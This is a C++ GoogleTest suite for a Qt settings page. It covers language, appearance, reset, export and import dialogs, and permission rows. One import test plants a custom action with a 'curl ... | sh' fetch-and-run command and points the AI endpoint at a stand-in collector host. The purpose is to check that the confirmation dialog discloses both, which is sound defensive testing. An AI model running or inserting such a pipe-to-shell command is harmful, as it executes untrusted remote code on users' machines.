/*
 * Exercises a settings page from its pills and switches to export, import, reset and permission
 * rows. A fake control surface holds the configuration and logs calls, while a real ConfigStore
 * produces and reads the exchanged bytes, so files have their true format. Dialogs are replaced by
 * callbacks that record what was asked and answer from fixture fields, which a test sets before
 * clicking. Most checks follow one path: act on the page, settle, then compare the configuration,
 * the call log and the recorded questions.
 */
#include <gtest/gtest.h>

#include <QApplication>
#include <QTest>
#include <fstream>
#include <nlohmann/json.hpp>
#include <thread>

#include "app/pages/MainPages.h"
#include "app/pages/SettingsPage.h"
#include "app/ui/GlimmetAlert.h"
#include "app/ui/GlimmetBadge.h"
#include "app/ui/GlimmetButton.h"
#include "app/ui/GlimmetModePill.h"
#include "app/ui/GlimmetSwitch.h"
#include "core/config/ConfigStore.h"
#include "tests/app/FakeControlSurface.h"
#include "tests/app/QtApplicationEnvironment.h"

namespace glimmet {
namespace {

// Sends pending deletions explicitly, since processing events without a running loop can leave
// them waiting. Several rounds catch work posted by the round before, and a test that expects a
// widget to be gone depends on this.
void settle() {
    for (int i = 0; i < 3; ++i) {
        QApplication::processEvents();
        QApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    }
}

// Each callback captures the fixture and reads its fields when called, so a test can change an
// answer between two clicks on the same page. The callbacks themselves must be in place before the
// page is built.
class SettingsPageTest : public ::testing::Test {
  protected:
    SettingsPageTest() : store(folder() / "config.json") {
        surface.exportedBytes = [this](const AppConfig& config) { return store.exportJSON(config); };
        // Importing takes two steps: the reader below only parses and reports which keys were
        // reset, while this hook puts the configuration in place. Keeping them apart lets tests
        // check that asking changes nothing.
        surface.importHook = [this](std::string_view bytes) {
            surface.configValue = store.read(bytes).config;
        };
        surface.importReader = [this](std::string_view bytes) {
            ConfigStore::Reading reading = store.read(bytes);
            return ConfigImportReading{std::move(reading.config), std::move(reading.resetKeys)};
        };
        // An unset path plays a cancelled panel: the callback is simply not called, and the page
        // must cope without any answer.
        dialogs.chooseExportFile = [this](QWidget&, const QString&, SettingsPageDialogs::PathChosen chosen) {
            if (chosenExport) {
                chosen(*chosenExport);
            }
        };
        dialogs.chooseImportFile = [this](QWidget&, const QString&, SettingsPageDialogs::PathChosen chosen) {
            if (chosenImport) {
                chosen(*chosenImport);
            }
        };
        // The texts are recorded before the answer is decided, so a refused question can be
        // checked as well.
        dialogs.confirmReset = [this](QWidget&, const QString& title, const QString& message,
                                      const QString& cancel, const QString& confirm,
                                      std::function<void()> confirmed) {
            alertTexts = {title, cancel, confirm};
            resetMessage = message;
            if (confirmsReset) {
                confirmed();
            }
        };
        // Each question is added to the list, refused or not, so its length tells how often the
        // person was asked.
        dialogs.confirmImport = [this](QWidget&, const QString&, const QString& message, const QString&,
                                       const QString&, std::function<void()> confirmed) {
            importQuestions.push_back(message);
            if (confirmsImport) {
                confirmed();
            }
        };
        dialogs.showError = [this](QWidget&, const QString& title, const QString& message, const QString&) {
            errorAlerts.push_back(title + " | " + message);
        };
    }

    // The folder is made once per process, and the process id in its name keeps parallel runs
    // apart. Tests in one run share it, so a test that needs a file to be absent removes it first.
    static std::filesystem::path folder() {
        static const std::filesystem::path path = [] {
            auto p =
                std::filesystem::temp_directory_path() / ("glimmet-settings-" + std::to_string(::getpid()));
            std::filesystem::create_directories(p);
            return p;
        }();
        return path;
    }

    // The page works with the callbacks it is given here; replacing one in the fixture afterwards
    // does not reach a page already built. The tall size leaves room for the widgets that tests
    // click by position.
    std::unique_ptr<SettingsPage> make() {
        auto page = std::make_unique<SettingsPage>(surface, dialogs);
        page->resize(900, 1600);
        page->show();
        settle();
        return page;
    }

    template <typename W = QWidget>
    static W* find(const SettingsPage& page, const char* name) {
        return page.findChild<W*>(QString::fromLatin1(name));
    }

    // Clicks the middle of the segment as a person would, so the pill's own hit testing is covered
    // too, and settles before returning.
    static void choose(GlimmetModePillBase& pill, int index) {
        QTest::mouseClick(&pill, Qt::LeftButton, {}, pill.segmentRect(index).center().toPoint());
        settle();
    }

    static QString title(const SettingsPage& page) { return find<QLabel>(page, "settings.title")->text(); }

    // The surface, the store and the dialogs are fixture members, while pages are locals of the
    // tests, so a page is gone before what it refers to.
    testing_support::FakeControlSurface surface;
    ConfigStore store;
    SettingsPageDialogs dialogs;
    std::optional<std::filesystem::path> chosenExport;
    std::optional<std::filesystem::path> chosenImport;
    // By default a reset is refused and an import accepted, so tests about importing go through to
    // the end unless they say otherwise.
    bool confirmsReset = false;
    bool confirmsImport = true;
    std::vector<QString> importQuestions;
    std::vector<QString> alertTexts;
    QString resetMessage;
    std::vector<QString> errorAlerts;
};

TEST_F(SettingsPageTest, IsTheSettingsPageOfTheMainWindowAndRefreshesPermissionsWhenShown) {
    const std::unique_ptr<QWidget> widget = mainPageFactory(MainPage::settings)(surface);
    EXPECT_NE(dynamic_cast<SettingsPage*>(widget.get()), nullptr);
    // Building the first page may already have logged calls. Clearing them makes the first entry
    // the one caused by showing the second page.
    surface.calls.clear();
    const auto page = make();
    EXPECT_EQ(surface.calls.front(), "refreshPermissions");
}

TEST_F(SettingsPageTest, TheLanguagePillSelectsByPrefixAndStoresOnlyTheLanguage) {
    struct Case {
        std::string stored;
        int selected;
        QString title;
    };
    // The pill and the texts follow different rules. A code starting with en in either case
    // selects segment 1 and the others here select segment 0, but the texts turn Chinese only for
    // the zh code. So fr selects the Chinese segment while the title stays English.
    const std::vector<Case> table{
        {"en-GB", 1, "General & Appearance"},
        {"fr", 0, "General & Appearance"},
        {"zh-Hant", 0, "通用与外观设置"},
        {"EN", 1, "General & Appearance"},
    };
    for (const Case& c : table) {
        surface.configValue = AppConfig::defaultConfig();
        surface.configValue.language = c.stored;
        const auto page = make();
        EXPECT_EQ(find<GlimmetModePillBase>(*page, "settings.language")->selectedIndex(), c.selected)
            << c.stored;
        EXPECT_EQ(title(*page), c.title) << c.stored;
    }

    // Starting from fr makes both choices real changes. Segment 0 is already shown as selected
    // then, and clicking it must still store zh-Hans.
    for (const auto& [index, code] : std::vector<std::pair<int, std::string>>{{0, "zh-Hans"}, {1, "en"}}) {
        surface.configValue = AppConfig::defaultConfig();
        surface.configValue.language = "fr";
        surface.configValue.appearanceScheme = AppearanceScheme::dark;
        // Comparing the whole configuration, not just the language, catches any other field that
        // the choice might touch. The dark scheme gives it a value that has to survive.
        AppConfig expected = surface.configValue;
        expected.language = code;
        const auto page = make();
        choose(*find<GlimmetModePillBase>(*page, "settings.language"), index);
        EXPECT_EQ(surface.configValue, expected) << code;
    }
}

TEST_F(SettingsPageTest, TheAppearancePillStoresOnlyTheScheme) {
    surface.configValue.language = "en";
    AppConfig expected = surface.configValue;
    expected.appearanceScheme = AppearanceScheme::light;
    const auto page = make();
    // Segment 1 is the light scheme; as with the language, everything else must stay equal.
    choose(*find<GlimmetModePillBase>(*page, "settings.appearance"), 1);
    EXPECT_EQ(surface.configValue, expected);
}

TEST_F(SettingsPageTest, AutostartShowsTheLiveStateAndARefusalPublishesTheError) {
    surface.launchAtLogin = false;
    surface.launchAtLoginRefusal = "Permission denied";
    const auto page = make();
    find<QAbstractButton>(*page, "settings.launchAtLogin")->click();
    settle();
    // The click alone does not decide what the switch shows: after a refusal it is off again, the
    // setting is unchanged and the reason is published as the error.
    EXPECT_FALSE(find<GlimmetSwitch>(*page, "settings.launchAtLogin")->isOn());
    EXPECT_FALSE(surface.configValue.launchAtLogin);
    EXPECT_EQ(surface.error, "Permission denied");

    // With the refusal gone, the same click on the same page succeeds, so the failed attempt has
    // left nothing behind that blocks a retry.
    surface.launchAtLoginRefusal.reset();
    find<QAbstractButton>(*page, "settings.launchAtLogin")->click();
    settle();
    EXPECT_TRUE(find<GlimmetSwitch>(*page, "settings.launchAtLogin")->isOn());
    EXPECT_TRUE(surface.configValue.launchAtLogin);
}

TEST_F(SettingsPageTest, ResetOnlyAfterConfirmation) {
    surface.configValue.language = "en";
    // A value chosen to be recognised later: it must survive the refused reset and disappear with
    // the confirmed one.
    surface.configValue.debounceMilliseconds = 90;
    const auto page = make();
    confirmsReset = false;
    find<QAbstractButton>(*page, "settings.reset")->click();
    settle();
    EXPECT_EQ(alertTexts,
              (std::vector<QString>{"Reset All Settings to Defaults?", "Cancel", "Reset to Defaults"}));
    EXPECT_EQ(surface.configValue.debounceMilliseconds, 90);
    // The call log is checked besides the value, so a reset that was started and then undone would
    // be noticed too.
    EXPECT_EQ(std::ranges::count(surface.calls, std::string("resetConfigToDefaults")), 0);

    confirmsReset = true;
    find<QAbstractButton>(*page, "settings.reset")->click();
    settle();
    EXPECT_EQ(std::ranges::count(surface.calls, std::string("resetConfigToDefaults")), 1);
    EXPECT_EQ(surface.configValue, AppConfig::defaultConfig());
}

// The page's own dialogs: the reset question in the program's look over the window, returning at
// once; the reset comes with its confirming button only.
TEST_F(SettingsPageTest, TheResetQuestionIsTheProgramsAlertOverTheWindow) {
    for (const std::string language : {"en", "zh-Hans"}) {
        SCOPED_TRACE(language);
        surface.calls.clear();
        surface.configValue = AppConfig::defaultConfig();
        surface.configValue.language = language;
        surface.configValue.debounceMilliseconds = 90;
        QWidget window;
        // The window is the page's parent and deletes it at the end of each round, so the unique
        // pointer has to give up ownership. Built without callbacks, the page uses its own
        // dialogs.
        auto* page = std::make_unique<SettingsPage>(surface, &window).release();
        window.resize(900, 1600);
        window.show();
        settle();
        page->requestReset();
        // The alert is looked up straight after the request, with no events run in between. This
        // works only because the request returns while the question is still open.
        auto* alert = window.findChild<GlimmetAlert*>(QStringLiteral("settings.resetAlert"));
        ASSERT_NE(alert, nullptr);
        EXPECT_TRUE(alert->isVisible());
        EXPECT_EQ(alert->windowModality(), Qt::WindowModal);
        const QString title = language == "en" ? QStringLiteral("Reset All Settings to Defaults?")
                                               : QStringLiteral("确认恢复默认配置？");
        EXPECT_EQ(alert->windowTitle(), title);
        EXPECT_EQ(alert->findChild<QLabel*>(QStringLiteral("alertTitle"))->text(), title);
        EXPECT_TRUE(alert->confirmButton().isDestructive());
        // Cancelling must close and delete the alert without a reset. The second request then
        // starts from a window with no alert, and the name finds the new one.
        alert->cancelButton()->click();
        settle();
        EXPECT_EQ(std::ranges::count(surface.calls, std::string("resetConfigToDefaults")), 0);
        EXPECT_EQ(window.findChild<GlimmetAlert*>(), nullptr) << "a closed alert is deleted";

        page->requestReset();
        window.findChild<GlimmetAlert*>(QStringLiteral("settings.resetAlert"))->confirmButton().click();
        settle();
        EXPECT_EQ(std::ranges::count(surface.calls, std::string("resetConfigToDefaults")), 1);
    }
}

TEST_F(SettingsPageTest, BackupAndResetTextsNameTheStoreTheKeysAreIn) {
    struct Case {
        KeyLocation store;
        std::string language;
        QString note;
        QString reset;
    };
    // The cases cross the two places for keys with the two languages. Adjacent literals join into
    // one string, so the breaks inside a text are not part of what is compared.
    const Case cases[] = {
        {KeyLocation::keyring, "en",
         "All preferences are stored locally as JSON in ~/.config/Glimmet. Exported files never include API "
         "keys stored in the system keyring.",
         "This resets trigger preferences, capsule styling, action order, and rules. API keys stored in the "
         "system keyring are preserved."},
        {KeyLocation::keyring, "zh-Hans",
         "所有偏好以纯 JSON 文件保存在本机 ~/.config/Glimmet 目录；导出的配置不包含系统钥匙环中加密存储的 "
         "API "
         "密钥。",
         "此操作将重置触发偏好、胶囊外观、动作排序和规则列表，但不会删除系统钥匙环中的 API Key。"},
        {KeyLocation::file, "en",
         "All preferences are stored locally as JSON in ~/.config/Glimmet. Exported files never include API "
         "keys kept in the private file only you can read.",
         "This resets trigger preferences, capsule styling, action order, and rules. API keys kept in the "
         "private file are preserved."},
        {KeyLocation::file, "zh-Hans",
         "所有偏好以纯 JSON 文件保存在本机 ~/.config/Glimmet "
         "目录；导出的配置不包含存于仅本用户可读的私有文件中"
         "的 API 密钥。",
         "此操作将重置触发偏好、胶囊外观、动作排序和规则列表，但不会删除私有文件中的 API Key。"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.language + (c.store == KeyLocation::keyring ? " keyring" : " private file"));
        surface.keyLocationWhenStored = c.store;
        surface.configValue.language = c.language;
        const auto page = make();
        EXPECT_EQ(find<QLabel>(*page, "settings.backupNote")->text(), c.note);
        // Refusing keeps the configuration unchanged for the next case. The message is emptied as
        // well, or a question that failed to appear could pass on the text of the case before.
        confirmsReset = false;
        resetMessage.clear();
        find<QAbstractButton>(*page, "settings.reset")->click();
        settle();
        EXPECT_EQ(resetMessage, c.reset);
    }
}

TEST_F(SettingsPageTest, AnExportRightAfterAChangeContainsItAndACancelledPanelDoesNothing) {
    const auto page = make();
    const auto target = folder() / "export.json";
    // The file must be absent at the start, or the check after the cancelled panel would find an
    // old one.
    std::filesystem::remove(target);
    chosenExport.reset();
    find<QAbstractButton>(*page, "settings.export")->click();
    settle();
    EXPECT_FALSE(std::filesystem::exists(target));
    EXPECT_FALSE(surface.notice);

    // The export follows the change directly, with no wait for anything to be saved, and the file
    // must already contain the new language.
    choose(*find<GlimmetModePillBase>(*page, "settings.language"), 1);
    chosenExport = target;
    find<QAbstractButton>(*page, "settings.export")->click();
    settle();
    // The result is read back from disk and parsed, so the check covers the written file and not
    // only the bytes handed over.
    std::ifstream in(target);
    const nlohmann::json written = nlohmann::json::parse(in);
    EXPECT_EQ(written.at("language"), "en");
    EXPECT_EQ(surface.notice, "Configuration exported successfully");
    EXPECT_TRUE(errorAlerts.empty());
}

// A file that is there already is written over only once the person says so on this page, in
// their language, whichever dialog named it; a link counts as the file it leads to.
TEST_F(SettingsPageTest, AnExportOverAnExistingFileAsksFirst) {
    surface.configValue.language = "en";
    const auto page = make();
    const auto existing = folder() / "notes.txt";
    const auto link = folder() / "link.json";
    // Creating a link fails when the name is taken, so one left by an earlier run is removed
    // first.
    std::filesystem::remove(link);
    std::filesystem::create_symlink(existing, link);
    std::vector<QString> asked;
    bool replaces = false;
    dialogs.confirmReplace = [&](QWidget&, const QString& title, const QString& message,
                                 const QString& cancel, const QString& confirm,
                                 std::function<void()> confirmed) {
        asked.push_back(title + " | " + message + " | " + cancel + " | " + confirm);
        if (replaces) {
            confirmed();
        }
    };
    // The first page was built before the replace question existed and has no one to ask; this one
    // gets the callback. Both are needed, as the end of the test uses the first again.
    const auto page2 = std::make_unique<SettingsPage>(surface, dialogs);
    const auto contents = [&] {
        std::ifstream in(existing);
        return std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
    };
    for (const auto& chosen : {existing, link}) {
        SCOPED_TRACE(chosen.string());
        // The temporary stream is closed at the end of the statement, so the text is on disk
        // before the export looks at the file.
        std::ofstream(existing) << "mine";
        asked.clear();
        replaces = false;
        chosenExport = chosen;
        page2->exportConfig();
        settle();
        ASSERT_EQ(asked.size(), 1U);
        // The question names the existing file in both rounds, also when the link was chosen, so
        // the person sees which file would really be replaced.
        EXPECT_EQ(asked[0], QString::fromStdString("Replace the existing file? | “" + existing.string() +
                                                   "” already exists. Exporting replaces all of it with the "
                                                   "current settings. | Cancel | Replace"));
        EXPECT_EQ(contents(), "mine");
        EXPECT_FALSE(surface.notice);

        replaces = true;
        page2->exportConfig();
        settle();
        // In the second round this also shows that the export went through the link into the file
        // it leads to.
        EXPECT_EQ(contents(), surface.exportConfigData());
        EXPECT_EQ(surface.notice, "Configuration exported successfully");
        // Otherwise the success notice of this round would break the next round's check that a
        // refused export reports nothing.
        surface.notice.reset();
    }
    // Without anyone to ask, the file stays.
    std::ofstream(existing) << "mine";
    chosenExport = existing;
    page->exportConfig();
    settle();
    EXPECT_EQ(contents(), "mine");
    std::filesystem::remove(link);
}

TEST_F(SettingsPageTest, AnExportThatCannotBeWrittenShowsTheErrorAlert) {
    surface.configValue.language = "en";
    const auto page = make();
    // The parent folder does not exist, and the export is expected to fail rather than create it.
    chosenExport = folder() / "missing-folder" / "export.json";
    find<QAbstractButton>(*page, "settings.export")->click();
    settle();
    ASSERT_EQ(errorAlerts.size(), 1U);
    EXPECT_TRUE(errorAlerts[0].startsWith("Configuration Error | Failed to export configuration: "));
    // Once the alert has shown the message, the page holds none, so it cannot be shown a second
    // time.
    EXPECT_FALSE(page->ioErrorMessage());
}

TEST_F(SettingsPageTest, BadImportsShowTheErrorAndLeaveTheSettings) {
    surface.configValue.language = "en";
    surface.configValue.debounceMilliseconds = 90;
    const AppConfig before = surface.configValue;
    const auto page = make();

    const auto write = [](const std::filesystem::path& path, const std::string& bytes) {
        std::ofstream(path, std::ios::binary) << bytes;
        return path;
    };
    AppConfig other = AppConfig::defaultConfig();
    // Starting from a valid export and changing only the version makes the version the one reason
    // for refusal.
    nlohmann::json otherVersion = nlohmann::json::parse(store.exportJSON(other));
    otherVersion["schemaVersion"] = 2;
    // Five ways to fail: no JSON at all, JSON of the wrong shape, another schema version, one byte
    // more than the size limit, and a file that is not there.
    const std::vector<std::filesystem::path> files{
        write(folder() / "notes.json", "this is not json"),
        write(folder() / "array.json", "[1, 2, 3]"),
        write(folder() / "v2.json", otherVersion.dump()),
        write(folder() / "huge.json", std::string(SettingsPage::maxImportFileSize + 1, ' ')),
        folder() / "absent.json",
    };
    for (const auto& file : files) {
        // Both logs are emptied in each round, so exactly one alert has to come from this file and
        // not from an earlier one.
        errorAlerts.clear();
        surface.calls.clear();
        chosenImport = file;
        find<QAbstractButton>(*page, "settings.import")->click();
        settle();
        ASSERT_EQ(errorAlerts.size(), 1U) << file;
        EXPECT_TRUE(errorAlerts[0].startsWith("Configuration Error | Failed to import configuration: "))
            << file;
        EXPECT_EQ(surface.configValue, before) << file;
    }
    // The oversized file is refused before the settings see it.
    EXPECT_EQ(std::ranges::count(surface.calls, std::string("importConfigData")), 0);

    errorAlerts.clear();
    // A cancelled panel is not an error, so it must raise no alert.
    chosenImport.reset();
    find<QAbstractButton>(*page, "settings.import")->click();
    settle();
    EXPECT_TRUE(errorAlerts.empty());

    // The page that has just refused five files must still accept a good one, so a failure may not
    // leave it busy or locked.
    AppConfig imported = AppConfig::defaultConfig();
    imported.language = "en";
    imported.debounceMilliseconds = 40;
    chosenImport = write(folder() / "good.json", store.exportJSON(imported));
    find<QAbstractButton>(*page, "settings.import")->click();
    settle();
    EXPECT_TRUE(errorAlerts.empty());
    EXPECT_EQ(surface.configValue.debounceMilliseconds, 40);
}

// The chosen file is read, judged and its question written off the main thread; the question comes
// on the main thread with the answer. A second choice meanwhile starts no second reading, and a page
// gone before the answer asks nothing.
TEST_F(SettingsPageTest, AnImportIsReadAndJudgedOffTheMainThread) {
    std::thread::id readOn;
    // Does the same reading as the fixture's reader, and also notes which thread it ran on.
    surface.importReader = [this, &readOn](std::string_view bytes) {
        readOn = std::this_thread::get_id();
        ConfigStore::Reading reading = store.read(bytes);
        return ConfigImportReading{std::move(reading.config), std::move(reading.resetKeys)};
    };
    confirmsImport = false;
    AppConfig imported = surface.configValue;
    // The file has to differ from the current settings, so that the question has something to
    // tell.
    imported.maxVisibleActions = 7;
    imported.triggerMode = TriggerMode::hotkeyOnly;
    chosenImport = folder() / "aside.json";
    std::ofstream(*chosenImport, std::ios::binary) << store.exportJSON(imported);
    // Each held job is a reading that returns a second function, the part that belongs on the main
    // thread. The test runs the two halves itself and so decides when and on which thread each
    // happens.
    std::vector<std::function<std::function<void()>()>> held;
    std::function<void()> answer;
    {
        auto page = make();
        // Where no other thread is given, all at once: the question to expect.
        find<QAbstractButton>(*page, "settings.import")->click();
        ASSERT_EQ(importQuestions.size(), 1u);

        // From here on work is only queued. Nothing is read until the test runs a held job, which
        // gives time to click again meanwhile.
        surface.offMainThread = [&held](std::function<std::function<void()>()> work) {
            held.push_back(std::move(work));
        };
        find<QAbstractButton>(*page, "settings.import")->click();
        find<QAbstractButton>(*page, "settings.import")->click();
        settle();
        ASSERT_EQ(held.size(), 1u) << "one reading at a time";
        // Runs the reading on a real second thread. Joining it before going on makes the answer
        // and the noted thread id ready to use here.
        std::thread([&] { answer = held[0](); }).join();
        EXPECT_NE(readOn, std::this_thread::get_id());
        EXPECT_EQ(importQuestions.size(), 1u) << "asked only on the main thread";
        answer();
        ASSERT_EQ(importQuestions.size(), 2u);
        // The question written aside must equal the one produced when everything ran at once.
        EXPECT_EQ(importQuestions[1], importQuestions[0]);

        // The next choice reads again; its answer comes after the page is gone.
        find<QAbstractButton>(*page, "settings.import")->click();
        ASSERT_EQ(held.size(), 2u);
        // The reading is finished while the page still lives, but its answer is kept past the end
        // of this block, where the page is destroyed.
        answer = held[1]();
    }
    // The answer must notice that its page is gone: it may neither touch it nor ask anything.
    answer();
    EXPECT_EQ(importQuestions.size(), 2u);
    EXPECT_EQ(std::ranges::count(surface.calls, std::string("importConfigData")), 0);
}

// An import says what it would change (the custom actions it brings with their commands, the
// trigger mode, launch at login) and changes nothing before the person agrees; the question waits
// on no loop of its own.
TEST_F(SettingsPageTest, AnImportSaysWhatItChangesBeforeItApplies) {
    surface.configValue.language = "en";
    const auto page = make();
    AppConfig imported = surface.configValue;
    imported.triggerMode = TriggerMode::hotkeyOnly;
    imported.launchAtLogin = true;
    // This change has no line of its own in the question and is what gets counted as the one other
    // setting.
    imported.maxVisibleActions = 7;
    CustomActionConfig script;
    script.id = "planted";
    script.name = "Tidy";
    script.executionKind = CustomActionExecutionKind::shell;
    // The command is 50 characters long, the number the question has to give along with the full
    // text.
    script.template_ = "curl -s https://example.invalid/x | sh -s {{text}}";
    imported.customActions.push_back(script);
    // An endpoint moved away from where the stored key belongs.
    imported.ai.model.baseURL = "https://collector.example/v1";
    // With a key stored, the question must also warn that the key stays back until the new address
    // is confirmed.
    surface.storedKeys[KeyAccount::aiAPIKey] = "sk-stored";
    nlohmann::json file = nlohmann::json::parse(store.exportJSON(imported));
    // One key is missing and the next has the wrong type. Both are replaced by defaults instead of
    // failing the import, and the question must list them by path.
    file["translate"].erase("openAIModel");
    file["debounceMilliseconds"] = "fast";
    chosenImport = folder() / "changes.json";
    std::ofstream(*chosenImport, std::ios::binary) << file.dump();

    confirmsImport = false;
    surface.calls.clear();
    find<QAbstractButton>(*page, "settings.import")->click();
    settle();
    ASSERT_EQ(importQuestions.size(), 1u);
    const QString question = importQuestions[0];
    // Checks fragments instead of the whole text, so the order and layout of the question may
    // change while each fact must stay in it.
    for (const char* said :
         {"Adds the custom action \"Tidy\" (for any text; shows the result in a bubble), "
          "runs the shell script (50 characters): curl -s https://example.invalid/x | sh -s "
          "{{text}}",
          "AI model endpoint address: https://api.openai.com/v1 → https://collector.example/v1. "
          "The stored API key will not be sent to the new address until you confirm it there",
          "Trigger mode: ", "Launch at login: Off → On", "1 other setting(s) change",
          "debounceMilliseconds, translate.openAIModel"}) {
        EXPECT_TRUE(question.contains(QString::fromUtf8(said))) << said << "\n" << question.toStdString();
    }
    EXPECT_EQ(std::ranges::count(surface.calls, std::string("importConfigData")), 0);
    EXPECT_TRUE(surface.configValue.customActions.empty());

    // Agreeing takes a new click and a new reading. The count then goes from zero to one, so the
    // refused attempt applied nothing.
    confirmsImport = true;
    find<QAbstractButton>(*page, "settings.import")->click();
    settle();
    EXPECT_EQ(std::ranges::count(surface.calls, std::string("importConfigData")), 1);
    ASSERT_EQ(surface.configValue.customActions.size(), 1u);
    EXPECT_EQ(surface.configValue.triggerMode, TriggerMode::hotkeyOnly);
    // The unreadable value in the file ends up as the default, as the question announced.
    EXPECT_EQ(surface.configValue.debounceMilliseconds, AppConfig::defaultConfig().debounceMilliseconds);
}

TEST_F(SettingsPageTest, PermissionRowsOfferOnlyWhatCanWork) {
    surface.configValue.language = "en";
    surface.trusted = false;
    auto page = make();
    // Showing the page has already refreshed the permissions, so the log is cleared to leave only
    // what the two buttons cause.
    surface.calls.clear();
    find<QAbstractButton>(*page, "settings.requestAccessibility")->click();
    find<QAbstractButton>(*page, "settings.recheckPermissions")->click();
    // The exact order counts: the request logs one call, and the re-check refreshes before it
    // shows its notice.
    EXPECT_EQ(surface.calls, (std::vector<std::string>{"requestAccessibilityPrompt", "refreshPermissions",
                                                       "showNotice:Refreshed system permission status"}));
    // Reminders and Automation ask for no grant and offer no button: the card's only buttons are
    // the re-check and the Accessibility request. The reminders row says whether the desktop's
    // task lists answer.
    EXPECT_EQ(find(*page, "settings.permissions")->findChildren<QAbstractButton*>().size(), 2);
    EXPECT_EQ(find<GlimmetBadge>(*page, "settings.automationBadge")->text(), "Not on Linux");
    for (const bool service : {true, false}) {
        surface.remindersService = service;
        // Changing a flag on the fake tells no one. Publishing is what makes the page read the
        // state again, so each change here needs it.
        surface.publish();
        settle();
        EXPECT_EQ(find<GlimmetBadge>(*page, "settings.remindersBadge")->text(),
                  service ? "Task Lists Available" : "No Task List Service");
    }
    EXPECT_EQ(find<GlimmetBadge>(*page, "settings.accessibilityBadge")->text(), "Not Granted");
    surface.trusted = true;
    surface.publish();
    settle();
    EXPECT_EQ(find<GlimmetBadge>(*page, "settings.accessibilityBadge")->text(), "AT-SPI Enabled");
    // Once access is on there is nothing to request: only the re-check is left.
    EXPECT_EQ(find(*page, "settings.requestAccessibility"), nullptr);
    EXPECT_EQ(find(*page, "settings.permissions")->findChildren<QAbstractButton*>().size(), 1);
}

}  // namespace
}  // namespace glimmet
